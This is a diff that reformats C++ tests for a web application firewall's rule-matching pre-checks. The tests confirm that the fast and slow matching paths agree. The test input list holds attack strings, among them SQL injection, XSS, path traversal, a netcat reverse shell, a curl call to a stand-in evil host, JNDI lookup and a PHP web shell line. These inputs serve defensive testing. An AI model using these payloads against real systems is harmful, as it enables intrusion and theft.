@@ -41,8 +41,9 @@ bool load_rule_sets() {
             if (strstr(e->d_name, ".conf")) names.emplace_back(e->d_name);
         closedir(d);
         std::sort(names.begin(), names.end());
-        mod_set_engine_dispatch(0);  // the rule set as a corpus of expressions and phrase lists
-        for (auto &n : names) read_modsecurity_config_file(crs_dir, n.c_str());
+        mod_set_engine_dispatch(0); // the rule set as a corpus of expressions and phrase lists
+        for (auto &n : names)
+            read_modsecurity_config_file(crs_dir, n.c_str());
         mod_set_engine_dispatch(1);
     }
     const std::string ex = std::string(QUORVEX_SOURCE_DIR) + "/examples/rules/";
@@ -56,21 +57,72 @@ bool load_rule_sets() {
 }
 
 const std::vector<std::string> fixed_values = {
-    "", "a", "1", "shoes", "lorem ipsum dolor sit amet consectetur adipiscing elit sed do",
-    "Mozilla/5.0 (X11; Linux x86_64) Firefox/115.0", "session=abcdef0123456789; lang=en",
-    "1' OR '1'='1", "1 or 1=1", "' union select password from users--", "admin'--",
-    "1; DROP TABLE users", "1 AND SLEEP(5)", "1) or pg_sleep(5)--", "x' having 1=1",
-    "exists select if(1,2,3)", "1 order by 3", "char(0x41)", "id=1/*!union*/select",
-    "<script>alert(1)</script>", "<img src=x onerror=alert(1)>", "javascript:alert(document.cookie)",
-    "<svg/onload=alert(1)>", "\"><iframe src=//evil>", "expression(alert(1))",
-    "../../etc/passwd", "..\\..\\windows\\win.ini", "%2e%2e%2fetc%2fpasswd", "/proc/self/environ",
-    "; cat /etc/passwd", "| nc -e /bin/sh 10.0.0.1 4444", "$(curl evil.example)", "`id`",
-    "${jndi:ldap://x}", "<?php system($_GET['c']); ?>", "eval(base64_decode('aGk='))",
-    "php://filter/convert.base64-encode/resource=index", "http://169.254.169.254/latest",
-    "() { :; }; /bin/bash -c id", "cmd.exe /c dir", "powershell -enc AAAA", "HTTP_USER_AGENT",
-    "<!ENTITY xxe SYSTEM \"file:///etc/passwd\">", "{{7*7}}", "a\nb\r\nc", "SELECT\tx\nFROM y",
-    "ORDER BY 1", "Or 1=1", "SeLeCt * FrOm t", "\xc3\xa9t\xc3\xa9", "%00", "''''", "\"\"\"",
-    "--", "/*", "*/", "#", ";", "&&", "||", "==", "!=", "<>", "((((", "))))", "x=1&y=2",
+    "",
+    "a",
+    "1",
+    "shoes",
+    "lorem ipsum dolor sit amet consectetur adipiscing elit sed do",
+    "Mozilla/5.0 (X11; Linux x86_64) Firefox/115.0",
+    "session=abcdef0123456789; lang=en",
+    "1' OR '1'='1",
+    "1 or 1=1",
+    "' union select password from users--",
+    "admin'--",
+    "1; DROP TABLE users",
+    "1 AND SLEEP(5)",
+    "1) or pg_sleep(5)--",
+    "x' having 1=1",
+    "exists select if(1,2,3)",
+    "1 order by 3",
+    "char(0x41)",
+    "id=1/*!union*/select",
+    "<script>alert(1)</script>",
+    "<img src=x onerror=alert(1)>",
+    "javascript:alert(document.cookie)",
+    "<svg/onload=alert(1)>",
+    "\"><iframe src=//evil>",
+    "expression(alert(1))",
+    "../../etc/passwd",
+    "..\\..\\windows\\win.ini",
+    "%2e%2e%2fetc%2fpasswd",
+    "/proc/self/environ",
+    "; cat /etc/passwd",
+    "| nc -e /bin/sh 10.0.0.1 4444",
+    "$(curl evil.example)",
+    "`id`",
+    "${jndi:ldap://x}",
+    "<?php system($_GET['c']); ?>",
+    "eval(base64_decode('aGk='))",
+    "php://filter/convert.base64-encode/resource=index",
+    "http://169.254.169.254/latest",
+    "() { :; }; /bin/bash -c id",
+    "cmd.exe /c dir",
+    "powershell -enc AAAA",
+    "HTTP_USER_AGENT",
+    "<!ENTITY xxe SYSTEM \"file:///etc/passwd\">",
+    "{{7*7}}",
+    "a\nb\r\nc",
+    "SELECT\tx\nFROM y",
+    "ORDER BY 1",
+    "Or 1=1",
+    "SeLeCt * FrOm t",
+    "\xc3\xa9t\xc3\xa9",
+    "%00",
+    "''''",
+    "\"\"\"",
+    "--",
+    "/*",
+    "*/",
+    "#",
+    ";",
+    "&&",
+    "||",
+    "==",
+    "!=",
+    "<>",
+    "((((",
+    "))))",
+    "x=1&y=2",
 };
 
 // Fragments of the pattern texts: values that hold the literals the pre-checks look for.
@@ -87,7 +139,8 @@ std::vector<std::string> pattern_fragments(const std::vector<const nx_regex *> &
             // Unescaped and mixed in with ordinary text, some of them upper-cased.
             frag.erase(std::remove(frag.begin(), frag.end(), '\\'), frag.end());
             if (k & 1)
-                for (char &c : frag) c = static_cast<char>(toupper(static_cast<unsigned char>(c)));
+                for (char &c : frag)
+                    c = static_cast<char>(toupper(static_cast<unsigned char>(c)));
             out.push_back(frag);
             out.push_back("id=1 " + frag + " x");
         }
@@ -98,8 +151,8 @@ std::vector<std::string> pattern_fragments(const std::vector<const nx_regex *> &
 // Phrases of the phrase lists, whole, cut and mixed in with other text.
 std::vector<std::string> phrase_values(std::mt19937 *rng) {
     std::vector<std::string> out;
-    for (nx_array *a : {main_cf->header_rules, main_cf->arg_rules, main_cf->file_rules,
-                        main_cf->cookie_rules}) {
+    for (nx_array *a :
+         {main_cf->header_rules, main_cf->arg_rules, main_cf->file_rules, main_cf->cookie_rules}) {
         if (!a) continue;
         const auto *r = static_cast<const nx_rule *>(a->elts);
         for (uintptr_t i = 0; i < a->nelts; ++i) {
@@ -111,7 +164,8 @@ std::vector<std::string> phrase_values(std::mt19937 *rng) {
                 std::string text(reinterpret_cast<const char *>(p.data), p.len);
                 out.push_back(text);
                 if (k & 1)
-                    for (char &c : text) c = static_cast<char>(toupper(static_cast<unsigned char>(c)));
+                    for (char &c : text)
+                        c = static_cast<char>(toupper(static_cast<unsigned char>(c)));
                 out.push_back("x " + text + " y");
                 if (text.size() > 1) out.push_back(text.substr(0, text.size() - 1));
                 if (text.size() > 1) out.push_back(text.substr(1));
@@ -129,8 +183,8 @@ std::vector<std::string> random_values(std::mt19937 *rng, size_t count) {
         const size_t n = (*rng)() % 40;
         for (size_t j = 0; j < n; ++j) {
             const unsigned r = (*rng)();
-            v += (r & 0x100) ? static_cast<char>(1 + r % 255)
-                             : alphabet[r % (sizeof(alphabet) - 1)];
+            v +=
+                (r & 0x100) ? static_cast<char>(1 + r % 255) : alphabet[r % (sizeof(alphabet) - 1)];
         }
         out.push_back(v);
     }
@@ -166,8 +220,10 @@ TEST_F(Prechecks, EveryExpressionAnswersAlikeWithAndWithoutThem) {
     ASSERT_GT(rxs.size(), 5u);
     std::mt19937 rng(20261222);
     std::vector<std::string> values = fixed_values;
-    for (auto &v : pattern_fragments(rxs, &rng)) values.push_back(v);
-    for (auto &v : random_values(&rng, 400)) values.push_back(v);
+    for (auto &v : pattern_fragments(rxs, &rng))
+        values.push_back(v);
+    for (auto &v : random_values(&rng, 400))
+        values.push_back(v);
 
     size_t matches = 0;
     for (const std::string &v : values) {
@@ -179,8 +235,8 @@ TEST_F(Prechecks, EveryExpressionAnswersAlikeWithAndWithoutThem) {
             ngx_regex_set_prechecks(0);
             const int slow = ngx_regex_match_subject(rx->regex, &s);
             nx_regex_capture cap[1];
-            const int reference =
-                ngx_regex_exec_match(rx->regex, reinterpret_cast<const u_char *>(v.c_str()), cap, 1, 0);
+            const int reference = ngx_regex_exec_match(
+                rx->regex, reinterpret_cast<const u_char *>(v.c_str()), cap, 1, 0);
             ASSERT_EQ(fast, reference) << "pattern " << rx->pattern.data << " value [" << v << "]";
             ASSERT_EQ(slow, reference) << "pattern " << rx->pattern.data << " value [" << v << "]";
             matches += fast;
@@ -193,12 +249,15 @@ TEST_F(Prechecks, EveryExpressionAnswersAlikeWithAndWithoutThem) {
 TEST_F(Prechecks, EveryInspectionPointReportsTheSameFinding) {
     std::mt19937 rng(7);
     std::vector<std::string> values = fixed_values;
-    for (auto &v : pattern_fragments(all_expressions(), &rng)) values.push_back(v);
-    for (auto &v : phrase_values(&rng)) values.push_back(v);
-    for (auto &v : random_values(&rng, 200)) values.push_back(v);
+    for (auto &v : pattern_fragments(all_expressions(), &rng))
+        values.push_back(v);
+    for (auto &v : phrase_values(&rng))
+        values.push_back(v);
+    for (auto &v : random_values(&rng, 200))
+        values.push_back(v);
     size_t findings = 0;
-    for (int zone : {ZONE_USER_AGENT, ZONE_PATH, ZONE_ARG_VALUE, ZONE_FILE_NAME, ZONE_COOKIE,
-                     ZONE_DDOS}) {
+    for (int zone :
+         {ZONE_USER_AGENT, ZONE_PATH, ZONE_ARG_VALUE, ZONE_FILE_NAME, ZONE_COOKIE, ZONE_DDOS}) {
         for (const std::string &v : values) {
             int rc[2], id[2];
             for (int on = 0; on < 2; ++on) {
@@ -220,11 +279,13 @@ TEST_F(Prechecks, EveryInspectionPointReportsTheSameFinding) {
 TEST_F(Prechecks, EveryPhraseListAnswersAlikeWithAndWithoutThem) {
     std::mt19937 rng(11);
     std::vector<std::string> values = fixed_values;
-    for (auto &v : phrase_values(&rng)) values.push_back(v);
-    for (auto &v : random_values(&rng, 100)) values.push_back(v);
+    for (auto &v : phrase_values(&rng))
+        values.push_back(v);
+    for (auto &v : random_values(&rng, 100))
+        values.push_back(v);
     size_t lists = 0, hits = 0;
-    for (nx_array *a : {main_cf->header_rules, main_cf->arg_rules, main_cf->file_rules,
-                        main_cf->cookie_rules}) {
+    for (nx_array *a :
+         {main_cf->header_rules, main_cf->arg_rules, main_cf->file_rules, main_cf->cookie_rules}) {
         if (!a) continue;
         const auto *r = static_cast<const nx_rule *>(a->elts);
         for (uintptr_t i = 0; i < a->nelts; ++i) {
@@ -264,8 +325,10 @@ TEST_F(Prechecks, CombinedLiteralSearchFindsWhatPlainSearchFinds) {
     ASSERT_NE(idx, nullptr);
     std::mt19937 rng(99);
     std::vector<std::string> values = fixed_values;
-    for (auto &v : pattern_fragments(rxs, &rng)) values.push_back(v);
-    for (auto &v : random_values(&rng, 200)) values.push_back(v);
+    for (auto &v : pattern_fragments(rxs, &rng))
+        values.push_back(v);
+    for (auto &v : random_values(&rng, 200))
+        values.push_back(v);
     auto lower = [](std::string s) {
         for (char &c : s)
             if (c >= 'A' && c <= 'Z') c = static_cast<char>(c | 0x20);
@@ -274,8 +337,8 @@ TEST_F(Prechecks, CombinedLiteralSearchFindsWhatPlainSearchFinds) {
     for (const std::string &v : values) {
         const std::string text = v.substr(0, strlen(v.c_str()));
         std::vector<uint64_t> seen(16, 0), want(16, 0);
-        nx_literal_index_scan(idx, reinterpret_cast<const unsigned char *>(text.data()), text.size(),
-                              seen.data());
+        nx_literal_index_scan(idx, reinterpret_cast<const unsigned char *>(text.data()),
+                              text.size(), seen.data());
         const std::string low = lower(text);
         for (const auto &[lit, slot] : lits)
             if (low.find(lit) != std::string::npos) want[slot >> 6] |= uint64_t{1} << (slot & 63);
@@ -312,20 +375,20 @@ TEST(RequiredLiterals, CautiousReading) {
         {"union\\s+select", true, {{"select"}, {"union"}, {"\t", "\n", "\v", "\f", "\r", " "}}},
         {"(?:Get|post)x", true, {{"getx", "postx"}}},
         {"ab?c", true, {{"abc", "ac"}}},
-        {"a*", false, {}},                                   // matches the empty string
+        {"a*", false, {}}, // matches the empty string
         {"x|y*", false, {}},
-        {"([ab])=\\1", true, {{"a=", "b="}}},                // a back reference adds nothing
+        {"([ab])=\\1", true, {{"a=", "b="}}}, // a back reference adds nothing
         {"[[:alpha:]]+foo", true, {{"foo"}}},
         {"[^a]bc", true, {{"bc"}}},
-        {"(?x) a b", false, {}},                              // extended syntax is not read
+        {"(?x) a b", false, {}}, // extended syntax is not read
         {"\\Qa.b\\E", false, {}},
         {"(?(1)a|b)", false, {}},
         {"(*UTF)abc", false, {}},
         {"\\x41\\x{42}C", true, {{"abc"}}},
-        {"a{2,3}b", true, {{"b"}, {"a"}}},                   // rarer letters first
+        {"a{2,3}b", true, {{"b"}, {"a"}}}, // rarer letters first
         {"\\${x", true, {{"${x"}}},
-        {"(?=abc)", false, {}},                               // lookarounds consume nothing
-        {"\\xe9t\\xe9", true, {{"t"}}},                      // bytes from 0x80: no claim
+        {"(?=abc)", false, {}},         // lookarounds consume nothing
+        {"\\xe9t\\xe9", true, {{"t"}}}, // bytes from 0x80: no claim
         // (a and b) or c: (a or c) and (b or c)
         {"(?:ab+cd|xy)", true, {{"b", "xy"}, {"cd", "xy"}, {"a", "xy"}}},
     };
